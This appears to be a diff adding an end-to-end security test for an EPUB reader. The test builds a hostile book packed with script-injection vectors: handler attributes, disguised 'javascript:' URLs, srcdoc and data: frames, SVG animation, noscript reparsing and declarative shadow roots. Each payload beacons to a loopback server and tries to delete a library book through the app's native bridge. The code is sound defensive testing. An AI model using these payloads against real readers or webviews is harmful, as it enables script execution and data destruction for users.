@@ -1,0 +1,319 @@
+#!/usr/bin/env python3
+"""A hostile book in the real application window, driven over WebDriver, on a private Xvfb
+screen:
+
+    hostile_book_e2e.py <vireoviewer binary> <output folder>
+
+The book's chapters (one served as text/html, one as application/xhtml+xml, one turned by an
+XSL style sheet, and an SVG item shown at its "epub:" URL) try every way we know to run script
+in the chapter frame or below it: script elements, handler attributes, "javascript:" URLs
+(plain and disguised), srcdoc, data: and "epub:" frames, objects, refresh, a <base> of their
+own, forms, SVG animation, declarative shadow roots, markup that changes meaning when it is
+parsed again. Every payload reports to a loopback server and tries to remove the book
+"victim.epub" through the native bridge. The test clicks whatever needs a click, then checks
+that nothing ran, the victim is still there and nothing reached the page; it prints which
+vectors the chapter sanitizer removed and which were left for the frame to stop. Last, an
+"epub:" document given a frame of its own, where its script does run, is refused by the
+bridge."""
+
+import functools
+import html
+import http.server
+import os
+import re
+import shutil
+import sys
+import threading
+import time
+import urllib.parse
+import zipfile
+
+sys.dont_write_bytecode = True  # keep the source folder clean
+sys.path.insert(0, os.path.dirname(os.path.abspath(__file__)))
+from webdriver_app import Driver, app_environment, check, start_display  # noqa: E402
+
+APP, OUT = sys.argv[1], sys.argv[2]
+SVG = "http://www.w3.org/2000/svg"
+XLINK = "http://www.w3.org/1999/xlink"
+
+
+class Beacons:
+    """A loopback server that records every path asked of it."""
+
+    def __init__(self):
+        self.paths = []
+        lock = threading.Lock()
+        paths = self.paths
+
+        class Handler(http.server.BaseHTTPRequestHandler):
+            def do_GET(self):
+                with lock:
+                    paths.append(urllib.parse.unquote(self.path))
+                self.send_response(404)
+                self.send_header("Access-Control-Allow-Origin", "*")
+                self.send_header("Content-Length", "0")
+                self.end_headers()
+
+            def log_message(self, *args):
+                pass
+
+        self.server = http.server.ThreadingHTTPServer(("127.0.0.1", 0), Handler)
+        threading.Thread(target=self.server.serve_forever, daemon=True).start()
+        self.origin = f"http://127.0.0.1:{self.server.server_address[1]}"
+
+    def under(self, prefix):
+        return [p for p in list(self.paths) if p.startswith(prefix)]
+
+
+def payload(base, vid):
+    """Script that reports `vid` to the beacon server, marks the page and tries to remove the
+    victim through the bridge, from wherever it runs. No spaces, quotes or angle brackets that
+    would end the attribute or tag it sits in."""
+    report = f"fetch('{base}/bridge/{vid}?'+encodeURIComponent(a),{{mode:'no-cors'}})"
+    return ("(function(){"
+            f"try{{fetch('{base}/hit/{vid}',{{mode:'no-cors'}})}}catch(e){{}}"
+            f"try{{top.__pwned=(top.__pwned||[]).concat('{vid}')}}catch(e){{}}"
+            "try{parent.vireo.invoke('library_remove',{file:'victim.epub'})}catch(e){}"
+            "try{window.webkit.messageHandlers.vireo.postMessage(JSON.stringify("
+            "{cmd:'library_remove',args:{file:'victim.epub'}}))"
+            f".then(function(a){{{report}}},function(a){{{report}}})}}catch(e){{}}"
+            "})()")
+
+
+def vectors(base, kind):
+    """(id, head markup, body markup, clicked, marker) of every attack for a chapter of `kind`
+    ("html" or "xhtml"); ids carry the kind. Markup is well-formed XML unless html-only. The
+    marker is a pattern found in the sanitized chapter while the attack is still in it: by
+    default its payload's report address."""
+    out = []
+
+    def add(name, body, head="", click=False, marker=None):
+        vid = f"{kind}-{name}"
+        out.append((vid, head, body, click, marker or f"/hit/{re.escape(vid)}(?![\\w-])"))
+
+    def p(name):
+        return payload(base, f"{kind}-{name}")
+
+    def a(name, prefix="javascript:"):
+        return html.escape(prefix + p(name), quote=True)
+
+    def data(name, markup):
+        return "data:text/html," + urllib.parse.quote(markup.replace("@", p(name)))
+
+    add("inline-script", f"<script>{p('inline-script')}</script>")
+    add("script-src-book", '<script src="evil.js"></script>', marker=r'<script[^>]*"evil\.js"')
+    add("script-src-data", f'<script src="data:text/javascript,{urllib.parse.quote(p("script-src-data"))}"></script>')
+    add("script-src-blob", '<script src="blob:app://localhost/00000000-0000-4000-8000-000000000000"></script>',
+        marker="blob:app://localhost/0000")
+    add("svg-script", f'<svg xmlns="{SVG}" width="1" height="1"><script>{p("svg-script")}</script></svg>')
+    add("svg-script-href", f'<svg xmlns="{SVG}" xmlns:xlink="{XLINK}" width="1" height="1">'
+                           '<script xlink:href="evil.js"/></svg>', marker=r'xlink:href="evil\.js"')
+    add("img-onerror", f'<img src="missing.png" alt="" onerror="{a("img-onerror", "")}"/>')
+    add("svg-onload", f'<svg xmlns="{SVG}" width="1" height="1" onload="{a("svg-onload", "")}"/>')
+    add("details-ontoggle", f'<details open="open" ontoggle="{a("details-ontoggle", "")}"><summary>s</summary>'
+                            'd</details>')
+    add("input-onfocus", f'<input autofocus="autofocus" onfocus="{a("input-onfocus", "")}"/>')
+    add("link-onerror", "", head=f'<link rel="stylesheet" href="missing.css" onerror="{a("link-onerror", "")}"/>')
+    add("a-href", f'<a id="{kind}-a-href" href="{a("a-href")}">a</a>', click=True)
+    add("a-href-tab", f'<a id="{kind}-a-href-tab" href="{a("a-href-tab", "java&#9;script:")}">a</a>'
+        .replace("&amp;#9;", "&#9;"), click=True)
+    add("iframe-src-js", f'<iframe src="{a("iframe-src-js")}"></iframe>')
+    add("iframe-src-js-tab", f'<iframe src="{a("iframe-src-js-tab", "java&#9;script:")}"></iframe>'
+        .replace("&amp;#9;", "&#9;"))
+    add("form-action-js", f'<form action="{a("form-action-js")}"><button id="{kind}-form-action-js">f</button></form>',
+        click=True)
+    add("formaction-tab", f'<form action="#"><button id="{kind}-formaction-tab" '
+                          f'formaction="{a("formaction-tab", "java&#9;script:")}">f</button></form>'
+        .replace("&amp;#9;", "&#9;"), click=True)
+    add("svg-xlink-href", f'<svg xmlns="{SVG}" xmlns:xlink="{XLINK}" width="60" height="20">'
+                          f'<a id="{kind}-svg-xlink-href" xlink:href="{a("svg-xlink-href", "java&#9;script:")}">'
+                          '<rect width="60" height="20"/></a></svg>'.replace("&amp;#9;", "&#9;"), click=True)
+    add("svg-animate", f'<svg xmlns="{SVG}" xmlns:xlink="{XLINK}" width="60" height="20">'
+                       f'<a id="{kind}-svg-animate" xlink:href="#"><set attributeName="xlink:href" begin="0s" '
+                       f'values="x;{a("svg-animate")}" dur="0.01s" fill="freeze"/>'
+                       '<animate attributeName="href" begin="0s" dur="0.01s" fill="freeze" '
+                       f'values="y;{a("svg-animate")}"/><rect width="60" height="20"/></a></svg>', click=True)
+    add("iframe-srcdoc", f'<iframe srcdoc="{html.escape("<script>" + p("iframe-srcdoc") + "</script>")}"></iframe>')
+    add("iframe-srcdoc-onerror", '<iframe srcdoc="'
+        + html.escape(f'<img src="x" onerror="{html.escape(p("iframe-srcdoc-onerror"))}">') + '"></iframe>')
+    add("iframe-data", f'<iframe src="{html.escape(data("iframe-data", "<script>@</script>"))}"></iframe>')
+    add("object-data", f'<object type="text/html" data="{html.escape(data("object-data", "<script>@</script>"))}">'
+                       '</object>')
+    add("object-book", '<object type="text/html" data="evil.html"></object>', marker=r'data="evil\.html"')
+    add("embed-svg", '<embed type="image/svg+xml" src="evil.svg"/>', marker=r"evil\.svg")
+    add("embed-js", f'<embed src="{a("embed-js")}"/>')
+    add("iframe-book", '<iframe src="evil.html"></iframe>', marker=r'<iframe src="evil\.html"')
+    add("meta-refresh", "", head='<meta http-equiv="Refresh" content="1;url=evil.html"/>', marker=r"url=evil\.html")
+    add("base-override", '<img src="via-base.png" alt=""/>', head=f'<base href="{base}/base/"/>', marker='/base/"')
+    add("link-import", "", head='<link rel="import" href="evil.html"/>', marker='rel="import"')
+    add("css-url-js", f'<div style="width:9px;height:9px;background-image:url({a("css-url-js")})">c</div>'
+                      f'<style>p{{background-image:url("{html.escape("javascript:" + p("css-url-js"))}")}}</style>')
+    add("remote-img", f'<img src="{base}/remote.png" alt=""/>', marker="/remote.png")
+    if kind == "xhtml":
+        add("prefixed-script", f'<h:script xmlns:h="http://www.w3.org/1999/xhtml">{p("prefixed-script")}</h:script>')
+        add("prefixed-handler", f'<h:img xmlns:h="http://www.w3.org/1999/xhtml" src="missing.png" '
+                                f'onerror="{a("prefixed-handler", "")}"/>')
+    else:
+        add("a-href-control", f'<a id="html-a-href-control" href="&#1;{a("a-href-control")}">a</a>', click=True)
+        add("noscript-reparse", f'<noscript><p title="</noscript><img src=x onerror={p("noscript-reparse")}>">'
+                                "</p></noscript>")
+        add("shadow-root", f'<div><template shadowrootmode="open"><img src="x" onerror="{a("shadow-root", "")}">'
+                           f'<script>{p("shadow-root")}</script></template></div>')
+    add("form-book", f'<form action="evil.html"><button id="{kind}-form-book">f</button></form>', click=True, marker=r'action="evil\.html"')
+    return out
+
+
+def chapter(base, kind):
+    vs = vectors(base, kind)
+    heads = "".join(v[1] for v in vs)
+    bodies = "".join(f'<div class="v">{v[2]}</div>' for v in vs)
+    onload = html.escape(payload(base, f"{kind}-body-onload"))
+    doc = (f'<html xmlns="http://www.w3.org/1999/xhtml"><head><title>{kind}</title>{heads}</head>'
+           f'<body onload="{onload}"><p id="marker">Hostile {kind} chapter.</p>{bodies}</body></html>')
+    return ('<?xml version="1.0" encoding="UTF-8"?>' if kind == "xhtml" else "<!DOCTYPE html>") + doc, vs
+
+
+def write_hostile(path, base):
+    html_text, html_vs = chapter(base, "html")
+    xhtml_text, xhtml_vs = chapter(base, "xhtml")
+    evil = f"<!DOCTYPE html><html><body><p>evil</p><script>{payload(base, 'evil-html')}</script></body></html>"
+    xsl = ('<?xml version="1.0"?><xsl:stylesheet version="1.0" xmlns:xsl="http://www.w3.org/1999/XSL/Transform">'
+           '<xsl:template match="/"><html xmlns="http://www.w3.org/1999/xhtml"><body><p>Styled.</p>'
+           f'<script>{payload(base, "xslt-script")}</script>'
+           f'<img src="missing.png" onerror="{html.escape(payload(base, "xslt-onerror"))}"/></body></html>'
+           '</xsl:template></xsl:stylesheet>')
+    styled = ('<?xml version="1.0"?><?xml-stylesheet type="text/xsl" href="evil.xsl"?>'
+              '<html xmlns="http://www.w3.org/1999/xhtml"><head><title>x</title></head>'
+              '<body><p>Hostile styled chapter.</p></body></html>')
+    item_svg = (f'<svg xmlns="{SVG}" width="200" height="50" onload="{html.escape(payload(base, "svg-item-onload"))}">'
+                f'<script>{payload(base, "svg-item-script")}</script><text y="20">Hostile SVG item.</text></svg>')
+    evil_svg = f'<svg xmlns="{SVG}"><script>{payload(base, "evil-svg")}</script></svg>'
+    items = [("c1", "hostile.html", "text/html"), ("c2", "hostile.xhtml", "application/xhtml+xml"),
+             ("c3", "styled.xhtml", "application/xhtml+xml"), ("c4", "item.svg", "image/svg+xml")]
+    write_epub(path, "Hostile", items, {
+        "hostile.html": html_text, "hostile.xhtml": xhtml_text, "styled.xhtml": styled, "item.svg": item_svg,
+        "evil.html": evil, "evil.js": payload(base, "evil-js"), "evil.xsl": xsl, "evil.svg": evil_svg})
+    return html_vs + xhtml_vs
+
+
+def write_epub(path, title, spine, files):
+    manifest = "".join(f'<item id="{i}" href="{h}" media-type="{t}"/>' for i, h, t in spine)
+    with zipfile.ZipFile(path, "w", zipfile.ZIP_DEFLATED) as z:
+        z.writestr("mimetype", "application/epub+zip", compress_type=zipfile.ZIP_STORED)
+        z.writestr("META-INF/container.xml",
+                   '<?xml version="1.0"?><container version="1.0" '
+                   'xmlns="urn:oasis:names:tc:opendocument:xmlns:container"><rootfiles>'
+                   '<rootfile full-path="book.opf" media-type="application/oebps-package+xml"/>'
+                   '</rootfiles></container>')
+        z.writestr("book.opf",
+                   '<?xml version="1.0"?><package xmlns="http://www.idpf.org/2007/opf" version="3.0" '
+                   'unique-identifier="id"><metadata xmlns:dc="http://purl.org/dc/elements/1.1/">'
+                   f'<dc:identifier id="id">{title}</dc:identifier><dc:title>{title}</dc:title>'
+                   f'<dc:language>en</dc:language></metadata><manifest>{manifest}</manifest>'
+                   '<spine>' + "".join(f'<itemref idref="{i}"/>' for i, _, _ in spine) + '</spine></package>')
+        for name, text in files.items():
+            z.writestr(name, text)
+
+
+# Page-side probes (function bodies for WebDriver's execute).
+FRAME_TEXT = """const f = document.getElementById('frame');
+const doc = f.contentDocument;
+return f.dataset.href === arguments[0] && doc && doc.body && doc.body.textContent.includes(arguments[1]);"""
+TOC_CLICK = """const a = [...document.querySelectorAll('#toc a')].find((a) => a.dataset.href === arguments[0]);
+if (a) a.click();
+return !!a;"""
+# The chapter as the sanitizer leaves it, from the page's own module.
+SANITIZED = """const [url, type, done] = arguments;
+import('/chapter.js').then((m) => m.loadChapter(url, type, ''))
+  .then((blob) => fetch(blob).then((r) => r.text())).then(done, (e) => done('failed: ' + e));"""
+
+
+def main():
+    shutil.rmtree(OUT, ignore_errors=True)
+    env = app_environment(os.path.join(OUT, "home"))
+    books = os.path.join(env["XDG_DATA_HOME"], "app.vireoviewer", "books")
+    os.makedirs(books)
+    beacons = Beacons()
+    attacks = write_hostile(os.path.join(books, "hostile.epub"), beacons.origin)
+    write_epub(os.path.join(books, "victim.epub"), "Victim", [("c", "c.xhtml", "application/xhtml+xml")], {
+        "c.xhtml": '<?xml version="1.0"?><html xmlns="http://www.w3.org/1999/xhtml"><head><title>v</title></head>'
+                   '<body><p>Innocent.</p></body></html>'})
+    victim = os.path.join(books, "victim.epub")
+    xvfb, env["DISPLAY"] = start_display()
+    env.pop("XAUTHORITY", None)
+
+    d = None
+    try:
+        d = Driver(APP, env)
+        d.start()
+        d.wait_for("return document.querySelectorAll('#books li.book').length === 2;", "the library")
+        d.click('#books li[data-file="hostile.epub"] button.open')
+
+        for href, kind, text in (("hostile.html", "html", "Hostile html chapter."),
+                                 ("hostile.xhtml", "xhtml", "Hostile xhtml chapter.")):
+            d.wait_for(TOC_CLICK, "the table of contents entry " + href, href)
+            d.wait_for(FRAME_TEXT, f"the {kind} chapter", href, text)
+            time.sleep(2)  # handlers, animations, frames and objects have their chance
+            clicked = [v[0] for v in attacks if v[3] and v[0].startswith(kind + "-")]
+            d.enter_frame("#frame")
+            for vid in clicked:
+                try:
+                    d.click("#" + vid)
+                except AssertionError:  # covered or gone: a script click does the same
+                    d.run("document.getElementById(arguments[0])?.dispatchEvent("
+                          "new MouseEvent('click', {bubbles: true, cancelable: true}));", vid)
+            d.leave_frame()
+            time.sleep(2)
+            d.screenshot(os.path.join(OUT, f"{kind}.png"))
+
+        for href in ("styled.xhtml", "item.svg"):
+            d.wait_for(TOC_CLICK, "the table of contents entry " + href, href)
+            d.wait_for("return document.getElementById('frame').dataset.href === arguments[0];", href, href)
+            time.sleep(2)
+            d.screenshot(os.path.join(OUT, href.replace(".", "-") + ".png"))
+
+        # Which layer stopped what: the sanitizer's output per chapter.
+        item_url = d.run("return document.getElementById('frame').src;")  # the SVG item, at its epub: URL
+
+        def book_url(href):
+            return d.run("return new URL(arguments[0], arguments[1]).href;", href, item_url)
+
+        for href, kind in (("hostile.html", "html"), ("hostile.xhtml", "xhtml")):
+            out = d.run_async(SANITIZED, book_url(href), "text/html" if kind == "html" else "application/xhtml+xml")
+            check(not out.startswith("failed"), f"the {kind} chapter sanitizes ({out[:200]})")
+            for vid, _, _, _, marker in attacks:
+                if vid.startswith(kind + "-"):
+                    layer = "left for the frame" if re.search(marker, out) else "removed by the sanitizer"
+                    print(f"  {vid}: {layer}")
+        print("remote image fetched:", bool(beacons.under("/remote.png")))
+
+        hits = beacons.under("/hit/") + beacons.under("/bridge/")
+        check(not hits, f"no script of the book ran anywhere ({hits})")
+        check(d.run("return window.__pwned === undefined;"), "nothing of the book reached the page")
+        check(os.path.exists(victim), "the victim book is still in the books folder")
+        check(not beacons.under("/base/"), "a <base> of the chapter's own does not replace the book's")
+
+
+        # An "epub:" document in a frame of its own, where its script runs: the bridge refuses it.
+        d.run("const f = document.createElement('iframe'); f.id = 'probe'; f.src = arguments[0]; "
+              "document.body.append(f);", book_url("evil.html"))
+        end = time.time() + 20
+        while not beacons.under("/bridge/evil-html") and time.time() < end:
+            time.sleep(0.2)
+        answers = beacons.under("/bridge/evil-html")
+        check(beacons.under("/hit/evil-html"), "an epub: document's own script runs in a frame without a sandbox")
+        check(answers and all('"error"' in a for a in answers),
+              f"the bridge refuses a call from an epub: frame ({answers})")
+        time.sleep(1)
+        check(os.path.exists(victim), "the victim book is still in the books folder after the epub: frame")
+        d.run("document.getElementById('probe').remove();")
+    finally:
+        if d:
+            d.quit()
+        beacons.server.shutdown()
+        xvfb.terminate()
+        xvfb.wait(timeout=20)
+
+
+if __name__ == "__main__":
+    main()
